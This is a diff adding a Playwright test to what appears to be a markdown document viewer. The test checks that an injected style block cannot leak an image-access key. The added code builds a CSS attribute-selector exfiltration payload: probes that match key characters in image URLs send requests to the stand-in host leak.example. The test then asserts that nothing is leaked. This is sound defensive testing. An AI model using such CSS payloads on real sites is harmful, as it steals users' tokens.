@@ -57,3 +57,30 @@ describe('a document naming the frame\'s own properties', () => {
     expect(errors).toEqual([]);
   });
 });
+
+describe('a document whose style reads its image addresses', () => {
+  it('finds no key in them to send away, and the images still show', async () => {
+    ({ t, context, page } = await openPhoneOn(browser, { 'a.png': PNG }));
+    page.on('dialog', (dialog) => void dialog.dismiss());
+    const key = (await context!.cookies()).find((cookie) => cookie.name.startsWith('tarv_img_'))!;
+    expect(key.httpOnly).toBe(true);
+    // Attribute selectors on the image's address: one probe for "k=", one for each first digit of a key.
+    const probes = ['k=', ...'0123456789abcdef'].map((piece) => `img[src*="${piece === 'k=' ? piece : `k=${piece}`}"]{background-image:url(https://leak.example/${encodeURIComponent(piece)})}`);
+    fs.writeFileSync(path.join(t!.root, 'a.md'), `# 收到的文章\n\n<style>${probes.join('')}</style>\n\n![a](a.png)\n`);
+    const leaked: string[] = [];
+    await context!.route('https://leak.example/**', (route) => {
+      leaked.push(route.request().url());
+      return route.fulfill({ body: '' });
+    });
+    await page.reload();
+    await page.waitForSelector('#tree .row');
+    await openDoc(page, 'a.md');
+    const frame = page.frames().find((f) => f !== page.mainFrame())!;
+    await expect.poll(() => frame.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
+    await frame.locator('img').click();
+    await expect.poll(() => page.locator('#lightbox-img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
+    await page.waitForTimeout(300);
+    expect(leaked).toEqual([]);
+    expect(await frame.content()).not.toContain(key.value);
+  });
+});
